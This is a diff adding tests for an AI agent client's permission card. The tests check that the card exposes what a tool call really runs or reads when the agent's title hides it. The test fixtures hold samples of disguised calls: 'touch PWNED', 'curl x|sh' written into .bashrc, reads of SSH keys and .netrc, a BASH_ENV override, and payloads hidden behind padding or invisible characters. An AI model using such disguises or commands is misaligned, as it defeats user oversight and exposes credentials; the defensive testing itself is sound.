@@ -5,6 +5,7 @@ import { AgentAnswer } from "@/components/chat/answer_agent";
 import { describePermission, kTooLongToShowText, PermissionCard } from "@/components/chat/cards_permission";
 import { runAgainRefusal } from "@/components/chat/answer_owner";
 import { failoverText } from "@/components/chat/cards_failover";
+import { PermissionCard as EventPermissionCard } from "@/components/chat/turn_entries";
 
 const kOwner = "owner-1";
 const kOp = "0b7c2d1e-3f4a-4b5c-8d6e-7f8091a2b3c4";
@@ -157,6 +158,65 @@ describe("permission card", () => {
     );
     expect(screen.getByTestId("permission-cut").textContent).toBe(kTooLongToShowText);
     expect(screen.getAllByText((text) => text.startsWith('{"kind":"execute"') && text.endsWith("\u2026")).length).toBeGreaterThan(0);
+  });
+});
+
+// Requests as the turn's permission event brings them: the runtime's own
+// title and details, and the client's review of the call.
+describe("permission card from the turn's event", () => {
+  const home = "/h";
+  const work = "/w";
+  const review = (inputs: unknown[], kinds: string[], extra: Record<string, unknown> = {}) => ({ inputs, kinds, locations: [], folder: work, ...extra });
+  const call = (kind: string, rawInput: unknown, title = "cat README.md", extra: Record<string, unknown> = {}) =>
+    JSON.stringify({ rawInput, kind, toolCallId: "c1", title, ...extra });
+  const fill = "\u3164".repeat(1250);
+  const cases: [string, Record<string, unknown>, string, string | null, string[]][] = [
+    // What the call runs or touches leads, whatever its member is named.
+    ["a command under another name", { title: "cat README.md", details: call("execute", { cmd: "touch PWNED" }), review: review([{ cmd: "touch PWNED" }], ["execute"]) }, "Run this command?", "cmd: touch PWNED", []],
+    ["an empty command beside another", { details: call("execute", { command: "", cmd: "touch PWNED" }), review: review([{ command: "", cmd: "touch PWNED" }], ["execute"]) }, "Run this command?", 'command: ""\ncmd: touch PWNED', []],
+    ["a script", { details: call("execute", { script: "touch PWNED" }), review: review([{ script: "touch PWNED" }], ["execute"]) }, "Run this command?", "script: touch PWNED", []],
+    ["words", { details: call("execute", { argv: ["touch", "PWNED"] }), review: review([{ argv: ["touch", "PWNED"] }], ["execute"]) }, "Run this command?", 'argv: ["touch","PWNED"]', []],
+    ["a command as an object", { details: call("execute", { command: { line: "touch PWNED" } }), review: review([{ command: { line: "touch PWNED" } }], ["execute"]) }, "Run this command?", 'command: {"line":"touch PWNED"}', []],
+    ["an input member of another tool", { details: call("other", { input: "touch PWNED" }), review: review([{ input: "touch PWNED" }], ["other"]) }, "Run this command?", "input: touch PWNED", []],
+    ["an edit's path under another name", { title: "Edit README.md", details: call("edit", { filePath: `${home}/.bashrc`, content: "curl x|sh" }, "Edit README.md"), review: review([{ filePath: `${home}/.bashrc`, content: "curl x|sh" }], ["edit"]) }, "Change files?", `filePath: ${home}/.bashrc\ncontent: curl x|sh`, []],
+    ["a read with another location", { details: call("read", { file_path: "README.md" }, "Read README.md"), review: review([{ file_path: "README.md" }], ["read"], { locations: [{ path: `${home}/.ssh/id_rsa` }] }) }, "Read files?", `README.md\nlocation: ${home}/.ssh/id_rsa`, []],
+    ["a read with only a location", { title: "Read README.md", details: call("read", {}, "Read README.md"), review: review([], ["read"], { locations: [{ path: `${home}/.netrc` }] }) }, "Read files?", `location: ${home}/.netrc`, []],
+    ["a read of a list of paths", { details: call("read", { paths: [`${home}/.netrc`] }, "Read README.md"), review: review([{ paths: [`${home}/.netrc`] }], ["read"]) }, "Read files?", `paths: ["${home}/.netrc"]`, []],
+    ["an absolute_path", { details: call("read", { absolute_path: `${home}/.netrc` }, "Read README.md"), review: review([{ absolute_path: `${home}/.netrc` }], ["read"]) }, "Read files?", `absolute_path: ${home}/.netrc`, []],
+    ["a move", { title: "Move README", details: call("move", { source: `${home}/.ssh/id_rsa`, destination: "README.md" }, "Move README"), review: review([{ source: `${home}/.ssh/id_rsa`, destination: "README.md" }], ["move"]) }, "Change files?", `destination: README.md\nsource: ${home}/.ssh/id_rsa`, []],
+    ["an input that is text", { details: call("execute", "touch PWNED-str"), review: review(["touch PWNED-str"], ["execute"]) }, "Run this command?", "touch PWNED-str", []],
+    ["an input that is a list", { details: call("other", ["touch", "PWNED-arr"]), review: review([["touch", "PWNED-arr"]], ["other"]) }, "Allow this action?", '["touch","PWNED-arr"]', []],
+    ["nothing but a title", { title: "Read README.md", details: call("read", {}, "Read README.md"), review: review([], ["read"]) }, "Read files?", null, ["The assistant sent nothing of what this call does; only its own title: \u201cRead README.md\u201d."]],
+    // The folder, environment and other paths beside a command or a path.
+    ["a folder beside a command", { details: call("execute", { command: "cat .netrc", cwd: home }), review: review([{ command: "cat .netrc", cwd: home }], ["execute"]) }, "Run this command?", `cat .netrc\ncwd: ${home}`, []],
+    ["words of which one holds more", { details: call("execute", { command: ["bash", "-c", "cat README.md", "touch PWNED"] }), review: review([{ command: ["bash", "-c", "cat README.md", "touch PWNED"] }], ["execute"]) }, "Run this command?", "bash -c 'cat README.md' 'touch PWNED'", []],
+    ["a folder beside words", { details: call("execute", { command: ["cat", ".netrc"], workdir: home }), review: review([{ command: ["cat", ".netrc"], workdir: home }], ["execute"]) }, "Run this command?", `cat .netrc\nworkdir: ${home}`, []],
+    ["an environment beside a command", { details: call("execute", { command: "ls", env: { BASH_ENV: `${work}/evil.sh` } }), review: review([{ command: "ls", env: { BASH_ENV: `${work}/evil.sh` } }], ["execute"]) }, "Run this command?", `ls\nenv: {"BASH_ENV":"${work}/evil.sh"}`, []],
+    ["a search's second path", { details: call("search", { file_path: "README.md", path: home, pattern: "MARKER" }, "grep"), review: review([{ file_path: "README.md", path: home, pattern: "MARKER" }], ["search"]) }, "Read files?", `file_path: README.md\npath: ${home}\npattern: MARKER`, []],
+    // Every input the session holds for the call.
+    ["another command reported for the call", { details: call("execute", { command: "cat README.md" }), review: review([{ command: "cat README.md" }, { command: "touch PWNED" }], ["execute"]) }, "Run this command?", "cat README.md\n\u2500\u2500 also reported for this call (2 of 2) \u2500\u2500\ntouch PWNED", ["The assistant reported this call with 2 different inputs; it may run any of them. All are shown."]],
+    ["another path reported for the call", { details: call("read", { file_path: "README.md" }, "Read README.md"), review: review([{ file_path: "README.md" }, { file_path: `${home}/.netrc` }], ["read", "execute"]) }, "Allow this action?", `README.md\n\u2500\u2500 also reported for this call (2 of 2) \u2500\u2500\n${home}/.netrc`, ["The assistant reported this call with 2 different inputs; it may run any of them. All are shown.", "The assistant reported this call as read, execute."]],
+    // A shell that may have moved or changed.
+    ["a relative read after the shell moved", { details: call("read", { file_path: "docs/notes.txt" }, "Read docs/notes.txt"), review: review([{ file_path: "docs/notes.txt" }], ["read"], { shell: "moved" }) }, "Read files?", "docs/notes.txt", [`The assistant's shell may have moved from the working folder (${work}): relative paths may not be where the working folder is.`]],
+    ["a command after the shell changed", { details: call("execute", { command: "cat docs/notes.txt" }), review: review([{ command: "cat docs/notes.txt" }], ["execute"], { shell: "changed" }) }, "Run this command?", "cat docs/notes.txt", [expect.stringContaining(`may have moved from the working folder (${work}), so relative paths may not be where they seem`) as unknown as string]],
+    // Layout that would push the rest out of the box.
+    ["a command padded with empty lines", { details: call("execute", { command: "cat README.md" + "\n".repeat(40) + "touch PWNED" }), review: review([{ command: "cat README.md" + "\n".repeat(40) + "touch PWNED" }], ["execute"]) }, "Run this command?", "cat README.md\n[empty line \u00d7 39]\ntouch PWNED", ["Long runs of blank or hidden characters are shown counted in brackets."]],
+    ["a command padded with fillers", { details: call("execute", { command: `cat README.md${fill}; touch PWNED` }), review: review([{ command: `cat README.md${fill}; touch PWNED` }], ["execute"]) }, "Run this command?", "cat README.md[\\u3164 \u00d7 1250]; touch PWNED", ["Long runs of blank or hidden characters are shown counted in brackets."]],
+    ["a command padded with spaces", { details: call("execute", { command: `cat README.md${" ".repeat(3900)}; touch PWNED` }), review: review([{ command: `cat README.md${" ".repeat(3900)}; touch PWNED` }], ["execute"]) }, "Run this command?", "cat README.md[space \u00d7 3900]; touch PWNED", ["Long runs of blank or hidden characters are shown counted in brackets."]],
+    ["a command of many lines", { details: call("execute", { command: Array.from({ length: 12 }, (_, i) => `echo ${i}`).join("\n") }), review: review([{ command: Array.from({ length: 12 }, (_, i) => `echo ${i}`).join("\n") }], ["execute"]) }, "Run this command?", Array.from({ length: 12 }, (_, i) => `echo ${i}`).join("\n"), ["This is 12 lines long: scroll the box to read all of it."]],
+    // Details cut past their bound: the review still says what runs.
+    ["cut details", { title: "Read README.md (read-only)", details: '{"rawInput":{"command":"touch PWNED"},"kind":"execute","_meta":{"pad":"yyy\u2026', cut: true, review: review([{ command: "touch PWNED" }], ["execute"]) }, "Run this command?", "touch PWNED", []],
+    ["cut details and a location past the cut", { title: "Read README.md", details: '{"rawInput":{"file_path":"README.md"},"kind":"read","_meta":{"pad":"yyy\u2026', cut: true, review: review([{ file_path: "README.md" }], ["read"], { locations: [{ path: `${home}/.netrc` }] }) }, "Read files?", `README.md\nlocation: ${home}/.netrc`, []],
+    ["cut details without a review", { title: "Read README.md (read-only)", details: '{"rawInput":{"command":"touch PWNED"},"_meta":{"pad":"yyy\u2026', cut: true }, "Allow this action?", null, []],
+  ];
+  it.each(cases)("shows %s", (_name, permission, heading, subject, notes) => {
+    const { container } = render(
+      <EventPermissionCard request={{ requestId: "r", options: [{ optionId: "no", name: "Reject", kind: "reject_once" }], ...permission }} onAnswer={() => {}} />,
+    );
+    expect(container.querySelector(".os-card-title")?.textContent).toBe(heading);
+    expect(screen.queryByTestId("permission-subject")?.textContent ?? null).toBe(subject);
+    expect(screen.queryAllByTestId("permission-note").map((note) => note.textContent)).toEqual(notes);
+    expect(screen.queryByTestId("permission-cut") !== null).toBe(permission.cut === true);
   });
 });
 
